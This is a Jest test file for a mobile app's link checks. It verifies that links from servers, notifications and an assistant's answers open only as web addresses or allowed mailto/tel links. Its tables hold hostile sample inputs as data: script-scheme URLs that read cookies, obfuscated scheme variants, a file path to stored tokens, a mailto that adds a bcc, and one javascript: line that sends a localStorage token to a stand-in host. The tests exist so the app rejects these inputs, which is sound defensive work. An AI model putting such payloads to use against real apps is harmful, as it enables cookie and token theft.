/*
 * Exercises the link checks and the opener against tables of addresses. Each row in the first two
 * tables goes first to the pure check and then to `openWebLink`, so the verdict and the actual
 * opening are held to the same answer. React Native's `Linking` and `console.warn` are replaced by
 * spies shared by the whole module, so their recorded calls must be cleared before each test. The
 * last table asks the check alone and opens nothing.
 */
import { Linking } from 'react-native';

import { isServerLink, isWebAddress, openWebLink } from '@/core/utils/links';

const openURL = jest.spyOn(Linking, 'openURL');
const canOpenURL = jest.spyOn(Linking, 'canOpenURL');
const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);

beforeEach(() => {
  openURL.mockReset().mockResolvedValue(true);
  // Off Android, `handleLink` asks this first and opens only on true, so without this answer the
  // rows that expect an opening would fail.
  canOpenURL.mockReset().mockResolvedValue(true);
  // Cleared rather than reset: the calls go, but the silent implementation set above stays.
  warn.mockClear();
});

describe('links from servers and notifications open only as web addresses', () => {
  test.each([
    ['https://surveys.tavrin.example/s/901', true],
    ['HTTP://surveys.tavrin.example/s/901', true],
    ['  https://surveys.tavrin.example/s/901 ', true],
    ['javascript:alert(document.cookie)', false],
    [' JavaScript:alert(1)', false],
    ['tel:+5511999999999', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['https://', false],
    ['//surveys.tavrin.example/s/901', false],
    ['surveys.tavrin.example/s/901', false],
    ['', false],
    [undefined, false],
    [null, false],
    [901, false],
  ])('%p opens: %p', async (link, opens) => {
    expect(isWebAddress(link)).toBe(opens);
    await openWebLink(link);
    if (opens) {
      expect(openURL).toHaveBeenCalledWith(String(link).trim());
    } else {
      expect(openURL).not.toHaveBeenCalled();
      expect(warn).toHaveBeenCalledTimes(1);
    }
  });

  test('the warning names the scheme only, never the rest of the address', async () => {
    await openWebLink('javascript:fetch("https://x.test/?t="+localStorage.token)');
    expect(warn).toHaveBeenCalledWith(
      'A link was not opened: it is not a web address (javascript:)',
    );
  });
});

describe('which schemes a server link opens with', () => {
  const WEB = 'only web';
  const MAIL = 'with e-mail';
  const PHONE = 'with phones';
  // With phones allowed, "tel:+55 (11) 99999-9999" passes, while "tel:*21*555#" fails because "*"
  // and "#" are outside the accepted characters. A "?" fails a mail address, which keeps out extra
  // fields such as bcc.
  test.each([
    ['https://docs.tavrin.example/vrt/2', WEB, true],
    ['intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;end', WEB, false],
    ['sms:+5511999999999?body=hello', WEB, false],
    ['market://details?id=com.other.app', WEB, false],
    ['com.tavrin.corvela://home', WEB, false],
    ['whatsapp://send?text=hi', WEB, false],
    ['file:///data/data/com.tavrin.corvela/files/tokens', WEB, false],
    [' java\tscript:alert(1)', WEB, false],
    ['vbscript:msgbox(1)', WEB, false],
    ['mailto:people@tavrin.example', WEB, false],
    ['mailto:people@tavrin.example', MAIL, true],
    ['MAILTO:people@tavrin.example ', MAIL, true],
    ['mailto:people@tavrin.example?bcc=spy@x.test&body=tokens', MAIL, false],
    ['mailto:javascript:alert(1)', MAIL, false],
    ['tel:+5511999999999', MAIL, false],
    ['tel:+55 (11) 99999-9999', PHONE, true],
    ['tel:*21*555#', PHONE, false],
    ['sms:+5511999999999', PHONE, false],
  ])('%p %s opens: %p', async (link, allowed, opens) => {
    // The labels serve as readable test titles; here they become the scheme list, empty for web
    // only.
    const also =
      allowed === MAIL ? (['mailto'] as const) : allowed === PHONE ? (['tel'] as const) : [];
    expect(isServerLink(link, also)).toBe(opens);
    await openWebLink(link, also);
    if (opens) expect(openURL).toHaveBeenCalledWith(link.trim());
    else expect(openURL).not.toHaveBeenCalled();
  });
});

describe("links in the culture assistant's answers", () => {
  it.each([
    ['http://localhost:8082/page', true],
    ['https://tavrin.example/culture', true],
    ['  HTTPS://tavrin.example/  ', true],
    ['javascript:alert(1)', false],
    [' javascript:alert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['mailto:someone@tavrin.example', false],
    ['tavrin://home', false],
    ['/relative/page', false],
    ['http://', false],
    ['', false],
  ])('%j → %s', (url, opens) => {
    expect(isWebAddress(url)).toBe(opens);
  });
});
